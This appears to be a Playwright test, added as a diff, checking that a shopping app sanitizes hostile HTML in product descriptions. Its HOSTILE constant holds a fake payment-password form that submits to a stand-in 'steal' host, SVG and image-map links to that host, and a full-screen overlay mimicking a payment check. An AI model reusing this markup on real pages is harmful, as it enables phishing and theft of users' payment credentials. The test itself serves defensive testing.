@@ -1,0 +1,63 @@
+import { expect, test } from '@playwright/test'
+import { startLoggedIn } from './support'
+
+// What a listing shop could write into a description: a form sending a pay password outside, a
+// link inside SVG, an image map and a fixed block laid over the whole screen.
+const HOSTILE =
+  '<form action="https://outside.example.com/steal" method="get"><p>支付密码验证</p><input type="password" name="payPwd" value="123456"><button>确认支付</button></form>' +
+  '<form><button>领取红包</button></form>' +
+  '<svg width="300" height="60"><a href="https://outside.example.com/svg"><rect width="300" height="60" fill="red"></rect><text x="10" y="35">点我领券</text></a></svg>' +
+  '<map name="m"><area shape="rect" coords="0,0,300,300" href="https://outside.example.com/area"></map><img src="/demo-pictures/tyre-0.png" usemap="#m" alt="样图" width="300" height="120">' +
+  '<div style="position:fixed; inset:0; z-index:99999; background:#fff">假的支付密码验证层</div>'
+
+test('a hostile description stays inside its column: its form, SVG link and image map send the app nowhere', async ({ page, context }) => {
+  const outside: string[] = []
+  await context.route('https://outside.example.com/**', (route) => {
+    outside.push(route.request().url())
+    return route.abort()
+  })
+  const popups: string[] = []
+  context.on('page', (p) => popups.push(p.url()))
+
+  await startLoggedIn(page)
+  const shell = page.locator('[data-route="/"]')
+  await shell.getByRole('tab', { name: '采购' }).click()
+  await expect(shell.getByTestId('product-card').first()).toBeVisible()
+
+  // The fake server keeps its products in the page's storage: from the next load on, every
+  // product carries the hostile description.
+  await page.addInitScript((html) => {
+    const text = localStorage.getItem('demo-server-data')
+    if (!text) return
+    const kept = JSON.parse(text) as { tables: Record<string, { specifics?: string }[]> }
+    for (const p of kept.tables['catalogue-products'] ?? []) p.specifics = html
+    localStorage.setItem('demo-server-data', JSON.stringify(kept))
+  }, HOSTILE)
+  await page.reload()
+  await shell.getByRole('tab', { name: '采购' }).click()
+  await shell.getByTestId('product-card').first().click()
+
+  const detail = page.locator('[data-route="/shopDetail"]')
+  const description = detail.locator('.shop-detail-html')
+  await expect(description).toContainText('支付密码验证')
+  await expect(description).toContainText('假的支付密码验证层')
+  const address = page.url()
+
+  for (const text of ['支付密码验证', '确认支付', '领取红包', '假的支付密码验证层']) {
+    const target = description.getByText(text, { exact: true })
+    if ((await target.count()) > 0) await target.first().click()
+  }
+  await description.getByAltText('样图').click()
+  // Where the SVG link was drawn, and anywhere else in the column.
+  const box = (await description.boundingBox())!
+  for (let y = 5; y < box.height; y += 30) await page.mouse.click(box.x + 20, box.y + y)
+
+  await expect(description.locator('form, input, button, svg, a, map, area')).toHaveCount(0)
+  expect(outside).toEqual([])
+  expect(popups).toEqual([])
+  expect(page.url()).toBe(address)
+  await expect(detail.getByText('商品详情')).toBeVisible()
+  // Nothing lies over the app's own bar: its back button still takes the tap.
+  await detail.getByRole('button', { name: '返回' }).first().click()
+  await expect(detail).toHaveCount(0)
+})
